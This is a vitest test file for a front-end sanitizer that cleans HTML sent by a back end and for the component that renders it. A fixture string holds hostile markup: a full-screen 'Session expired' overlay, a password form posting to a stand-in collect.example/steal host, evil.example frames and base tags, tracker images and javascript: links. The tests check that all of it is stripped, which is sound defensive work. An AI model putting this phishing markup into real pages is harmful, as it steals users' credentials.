import { describe, expect, it } from "vitest";
import { fireEvent, render, waitFor } from "@testing-library/react";
import { installPlatform } from "@/platform/services";
import { MemoryUrlLauncher } from "@/platform/urlLauncher/memory";
import { HtmlText } from "./HtmlText";
import { sanitizeBackendHtml } from "./sanitize";

// Markup a hostile back end sent in a home popup: it runs no script, yet it phishes and takes over.
const PHISHING = `
  <p style="position:fixed;inset:0;z-index:9999;color:red;text-align:center">Session expired</p>
  <style>body{display:none}</style>
  <form action="https://collect.example/steal" method="post">
    <input name="user"><input type="password" name="pass"><button>Sign in again</button>
  </form>
  <iframe src="https://evil.example"></iframe><object data="https://evil.example/x"></object>
  <base href="https://evil.example/">
  <img src="http://tracker.example/p.gif"><img src="https://cdn.example/ok.png" srcset="http://tracker.example/2x.gif 2x">
  <a href="httpjavascript:alert(1)">one</a><a href="javascript:alert(1)">two</a><a href="https://site.example/promo" target="_self">promo</a>`;

function cleaned(html: string): HTMLElement {
  const box = document.createElement("div");
  box.innerHTML = sanitizeBackendHtml(html) ?? "";
  return box;
}

describe("the back-end HTML profile", () => {
  it("removes forms, inputs, buttons, style sheets, frames, objects and base elements", () => {
    const box = cleaned(PHISHING);
    for (const tag of ["form", "input", "button", "style", "iframe", "object", "base"]) expect(box.querySelector(tag), tag).toBeNull();
    expect(box.textContent).toContain("Session expired");
  });

  it("keeps only harmless style properties: nothing that places a box over the app", () => {
    const style = cleaned(PHISHING).querySelector("p")?.getAttribute("style") ?? "";
    expect(style).not.toMatch(/position|inset|z-index/);
    expect(style).toContain("color: red");
    expect(style).toContain("text-align: center");
    expect(
      cleaned(`<span style="background-color: url(https://x.example/a.png)">x</span>`).querySelector("span")?.hasAttribute("style"),
    ).toBe(false);
  });

  it.each([
    ["https://cdn.example/ok.png", true],
    ["http://127.0.0.1:8787/cdn/a.png", true],
    ["http://tracker.example/p.gif", false],
    ["data:image/svg+xml,<svg/>", false],
    ["//tracker.example/p.gif", false],
  ])("shows a picture from %s: %s", (src, kept) => {
    expect(cleaned(`<img src="${src}">`).querySelector("img") !== null).toBe(kept);
  });

  it("keeps links to web addresses only, and drops every other scheme", () => {
    const links = [...cleaned(PHISHING).querySelectorAll("a")];
    expect(links.map((a) => a.getAttribute("href"))).toEqual([null, null, "https://site.example/promo"]);
    expect(links.every((a) => a.getAttribute("target") === "_blank" && a.getAttribute("rel") === "noopener noreferrer")).toBe(true);
    expect(cleaned(PHISHING).querySelector("img")?.hasAttribute("srcset")).toBe(false);
  });

  it("opens a tapped link through the URL launcher and leaves the app's page where it is", async () => {
    const launcher = new MemoryUrlLauncher();
    installPlatform({ urlLauncher: launcher });
    const { container } = render(<HtmlText html={PHISHING} />);
    const promo = [...container.querySelectorAll("a")].at(-1)!;
    const event = new MouseEvent("click", { bubbles: true, cancelable: true });
    promo.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    fireEvent.click(container.querySelector("a")!);
    await waitFor(() => expect(launcher.opened).toEqual(["https://site.example/promo"]));
  });
});
